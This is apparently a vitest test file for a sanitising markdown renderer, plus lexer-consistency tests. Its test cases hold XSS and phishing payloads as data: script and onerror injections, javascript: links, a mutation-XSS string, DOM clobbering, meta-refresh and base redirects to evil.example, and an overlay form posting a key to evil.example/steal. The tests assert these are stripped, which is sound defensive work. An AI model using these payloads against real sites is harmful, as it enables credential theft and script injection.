// @vitest-environment jsdom
import DOMPurify from 'dompurify';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { Marked } from 'marked';
import { markdownBlocks, renderMarkdown } from './markdown';

afterEach(() => {
  vi.restoreAllMocks();
});

describe('renderMarkdown', () => {
  it.each([
    ['a script element', 'Hi <script>alert(1)</script> there', /<script/i],
    ['an event-handler attribute', '<img src="x.png" onerror="alert(1)">', /onerror/i],
    ['a javascript: link', '[click](javascript:alert(1))', /javascript:/i],
    ['an iframe', '<iframe src="https://example.com"></iframe>', /<iframe/i],
    ['a style element', '<style>body{display:none}</style>ok', /<style/i],
    [
      'a fixed-position phishing form',
      '<div style="position:fixed;inset:0;z-index:99999"><form action="https://evil.example/steal"><input name="key"><button>Go</button></form></div>',
      /<form|<input|<button|style=|action=/i,
    ],
    ['an input', 'Key: <input type="password" value="x">', /<input/i],
    ['a style attribute', '<p style="color:red">red</p>', /style=/i],
    ['a class from the answer', '<span class="toolbar">x</span>', /class=/i],
    ['an image with an error handler', '<img src=x onerror=alert(1)>', /onerror/i],
    ['a script inside svg', '<svg><script>alert(1)</script></svg>', /<svg|<script/i],
    ['a math mutation payload', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', /<math|onerror|<style/i],
    ['an id that clobbers page names', '<a id="__corvane" name="webkit">x</a>', /\bid=|\bname=/i],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', /<meta/i],
    ['a base element', '<base href="https://evil.example/">', /<base/i],
    ['a raw javascript: anchor', '<a href="javascript:alert(1)">x</a>', /javascript:/i],
    ['an image from another host', '![t](https://tracker.example/p.png)', /tracker\.example/i],
  ])('removes %s', (_label, input, forbidden) => {
    expect(renderMarkdown(input)).not.toMatch(forbidden);
  });

  it('keeps web links, inline pictures and pictures of the app itself', () => {
    const html = renderMarkdown('[docs](https://example.com/a) ![p](data:image/png;base64,iVBORw0KGgo=) ![logo](/logo-icon.png)');
    expect(html).toContain('<a href="https://example.com/a">docs</a>');
    expect(html).toContain('src="data:image/png;base64,iVBORw0KGgo="');
    expect(html).toContain('src="/logo-icon.png"');
  });

  it('keeps the harmless part of a sanitised answer', () => {
    const html = renderMarkdown('**Answer:** <img src="x.png" onerror="alert(1)"> done');
    expect(html).toContain('<strong>Answer:</strong>');
    expect(html).toContain('<img src="x.png">');
    expect(html).toContain('done');
  });

  it('renders GitHub-flavoured markdown with single line breaks kept', () => {
    const html = renderMarkdown(
      'line one\nline two\n\n| Skill | Years |\n|---|---|\n| Go | 4 |\n\n- [x] done\n\n~~old~~\n\n```python\nprint("hi")\n```',
    );
    expect(html).toContain('line one<br>line two');
    expect(html).toMatch(/<table>[\s\S]*<th>Skill<\/th>[\s\S]*<td>Go<\/td>/);
    expect(html).toContain('☑ done');
    expect(html).toContain('<del>old</del>');
    expect(html).toContain('<pre><code>print("hi")');
  });

  it('falls back to escaped plain text when rendering fails', () => {
    vi.spyOn(DOMPurify, 'sanitize').mockImplementation(() => {
      throw new Error('sanitiser broke');
    });
    expect(renderMarkdown('<b>x</b> & "y"\nz')).toBe('<p>&lt;b&gt;x&lt;/b&gt; &amp; &quot;y&quot;<br>z</p>');
  });
});

describe('markdownBlocks', () => {
  // Some blocks are looked for only where they may begin; what the lexer finds
  // must be what the stock lexer finds.
  const stock = new Marked({ gfm: true, breaks: true, async: false });
  it.each([
    'Title\n===',
    'Title\nsecond line\n---\n\nAfter',
    'Title\n\n===\n',
    'Title\n \t\n---\n\nmore',
    'Para\n   ===   \nnext',
    'Para\n    ---\nindented is no underline',
    'Para\n\t===',
    '- item\n---\ntext',
    '> quote\n===',
    'a\n= b\nc',
    'Heading\n-',
    '```\ncode\n```\n---\n',
    'First\n\nSecond\nline\n====\n\nThird\n---',
    'no underline at all\njust lines\n\nand more',
    'Rules\n\n---\n   ***\n_ _ _\n    ---\n-- two',
    '> quote\n   > deeper\n    > code, not a quote\ntext > not a quote',
    '<div>\nblock\n</div>\n\n  <!-- note -->\n\na < b and <em>inline</em>\n    <p>code</p>',
  ])('lexes %j as the stock lexer does', (text) => {
    expect(JSON.stringify(markdownBlocks(text))).toBe(JSON.stringify(stock.lexer(text)));
  });
});
